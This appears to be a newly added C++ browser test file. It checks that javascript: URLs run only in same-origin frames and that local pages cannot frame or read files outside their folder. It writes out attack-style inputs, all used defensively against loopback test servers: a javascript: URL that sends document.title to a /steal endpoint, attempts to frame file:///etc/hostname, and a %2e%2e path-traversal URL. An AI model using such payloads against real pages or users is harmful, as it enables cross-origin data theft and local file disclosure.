@@ -1,0 +1,134 @@
+// What a page may do to the pages of other origins: a javascript: address started by one page runs in a frame
+// only when that frame's page has the same origin, whether it comes from a link, a form, a script or the
+// frame's browser object; each local file is an origin of its own, and a local page frames only files of its
+// own folder (and hears nothing of another file it runs as a script but that it failed). The pages come from
+// two servers, on 127.0.0.1 and 127.0.0.2.
+#include <sys/stat.h>
+
+#include <fstream>
+
+#include "BrowserTestSupport.h"
+#include "LocalServer.h"
+#include "win/text.h"
+
+using namespace zelora::test::html;
+
+namespace {
+
+class OriginTest : public ::testing::Test {
+ protected:
+  static void SetUpTestSuite() { setenv("no_proxy", "127.0.0.1,127.0.0.2", 1); }
+
+  // A javascript: address that sends the title of the page it runs in to `to` (what an attacker would do).
+  static std::string Steal(const LocalServer& to, const std::string& tag) {
+    return "javascript:location.href='" + Narrow(to.Url("/steal?" + tag + "=")) + "'+document.title";
+  }
+  // The titles the pages sent to `server`, in order ("tag=title").
+  static std::vector<std::string> Stolen(const LocalServer& server) {
+    std::vector<std::string> out;
+    for (const auto& r : server.RequestsFor("/steal")) out.push_back(r.query);
+    return out;
+  }
+  static void Click(IWebBrowser2* b, const char16_t* id) {
+    ComPtr<IHTMLElement> e = ElementIn(b, id);
+    ASSERT_TRUE(e) << Narrow(id);
+    e->click();
+    Wait(b);
+  }
+
+  LocalServer home;                  // the page's own origin
+  LocalServer other{"127.0.0.2"};    // another origin
+};
+
+TEST_F(OriginTest, JavascriptAddressesRunOnlyInFramesOfTheSameOrigin) {
+  const std::string secret = Narrow(other.PageUrl(
+      "<title>secret</title><a id=up target=_top href=\"" + Steal(other, "up") + "\">up</a>"));
+  const std::string mine = Narrow(home.PageUrl("<title>mine</title>"));
+  const std::string top = "<title>top</title>"
+                          "<iframe name=f id=f src=\"" + secret + "\"></iframe>"
+                          "<iframe name=g id=g src=\"" + mine + "\"></iframe>"
+                          "<a id=cross target=f href=\"" + Steal(home, "cross") + "\">x</a>"
+                          "<a id=same target=g href=\"" + Steal(home, "same") + "\">y</a>"
+                          "<form action=\"" + Steal(home, "form") + "\" target=f><input type=submit id=go></form>";
+  ComPtr<IWebBrowser2> b = NewBrowser();
+  ASSERT_TRUE(Go(b.Get(), home.PageUrl(top)));
+  ComPtr<IWebBrowser2> f = FrameOf(Doc(b.Get()).Get(), u"f");
+  ASSERT_TRUE(f);
+  ASSERT_EQ(Title(f.Get()), u"secret");
+
+  // A link and a form of the page, and the framed page's link to the page around it: all refused.
+  Click(b.Get(), u"cross");
+  Click(b.Get(), u"go");
+  Click(f.Get(), u"up");
+  // The frame's browser object asked to run an address in the page around it.
+  ComVariant code(zelora::win::Utf8ToWide(Steal(other, "browser"))), none, target(u"_top");
+  EXPECT_EQ(f->Navigate2(&code, &none, &target, &none, &none), E_ACCESSDENIED);
+  Wait(b.Get());
+  EXPECT_EQ(Title(b.Get()), u"top");
+  EXPECT_EQ(Title(f.Get()), u"secret");
+  EXPECT_TRUE(Stolen(home).empty());
+  EXPECT_TRUE(Stolen(other).empty());
+
+  // The same address in a frame of the page's own origin runs there, and in a frame's own page it runs too.
+  Click(b.Get(), u"same");
+  ComVariant self(zelora::win::Utf8ToWide(Steal(other, "self")));
+  EXPECT_EQ(f->Navigate2(&self, &none, &none, &none, &none), S_OK);
+  Wait(b.Get());
+  EXPECT_EQ(Stolen(home), std::vector<std::string>{"same=mine"});
+  EXPECT_EQ(Stolen(other), std::vector<std::string>{"self=secret"});
+}
+
+TEST_F(OriginTest, ALocalPageFramesOnlyItsOwnFolderAndReadsNoOtherFile) {
+  const std::string root = zelora::test::TempDir("origin");
+  const std::string folder = root + "/site";
+  ASSERT_EQ(mkdir(folder.c_str(), 0700), 0);
+  ASSERT_EQ(mkdir((folder + "/sub").c_str(), 0700), 0);
+  auto write = [](const std::string& path, const std::string& text) { std::ofstream(path) << text; };
+  write(root + "/outside.html", "<title>outside</title>");
+  write(root + "/secret.txt", "topsecret");
+  write(folder + "/inside.html", "<title>inside</title>");
+  write(folder + "/sub/deeper.html", "<title>deeper</title>");
+  write(folder + "/page.html",
+        "<title>page</title>"
+        "<script>window.onerror = function (m, u, l) { alert(m + '|' + u + '|' + l); return true; }</script>"
+        "<script src=../secret.txt></script>"
+        "<iframe name=in id=in src=inside.html></iframe>"
+        "<iframe id=sub src=sub/deeper.html></iframe>"
+        "<iframe id=up src=../outside.html></iframe>"
+        "<iframe id=etc src=file:///etc/hostname></iframe>"
+        "<iframe id=dots src=sub/%2e%2e/%2e%2e/outside.html></iframe>"
+        "<a id=read target=in href=\"" + Steal(home, "read") + "\">read</a>"
+        "<a id=swap target=in href=file:///etc/hostname>swap</a>"
+        "<a id=leave href=../outside.html>leave</a>");
+  ComPtr<IWebBrowser2> b = NewBrowser();
+  ASSERT_TRUE(Go(b.Get(), u"file://" + zelora::win::Utf8ToWide(folder + "/page.html")));
+  ComPtr<IHTMLDocument2> doc = Doc(b.Get());
+  const struct {
+    const char16_t* frame;
+    const char16_t* title;  // empty: the frame stays blank
+  } frames[] = {{u"in", u"inside"}, {u"sub", u"deeper"}, {u"up", u""}, {u"etc", u""}, {u"dots", u""}};
+  for (const auto& f : frames) {
+    SCOPED_TRACE(Narrow(f.frame));
+    ComPtr<IWebBrowser2> frame = FrameOf(doc.Get(), f.frame);
+    ASSERT_TRUE(frame);
+    if (*f.title) EXPECT_EQ(Title(frame.Get()), f.title);
+    else EXPECT_EQ(Location(frame.Get()), u"about:blank");
+  }
+  // Another file run as a script tells the page that it failed, and nothing of its text.
+  std::vector<zelora::html::ScriptRecord> records;
+  zelora::html::GetScriptRecords(b.Get(), &records);
+  std::vector<std::u16string> alerts;
+  for (const auto& r : records)
+    if (r.kind == zelora::html::ScriptRecord::Kind::kAlert) alerts.push_back(r.code);
+  EXPECT_EQ(alerts, std::vector<std::u16string>{u"Script error.||0"});
+  // Script of the page does not run in the page of a file beside it, and a link puts no other file into a frame.
+  Click(b.Get(), u"read");
+  Click(b.Get(), u"swap");
+  EXPECT_EQ(Title(FrameOf(doc.Get(), u"in").Get()), u"inside");
+  EXPECT_TRUE(Stolen(home).empty());
+  // The page itself may be left for a file elsewhere.
+  Click(b.Get(), u"leave");
+  EXPECT_EQ(Title(b.Get()), u"outside");
+}
+
+}  // namespace
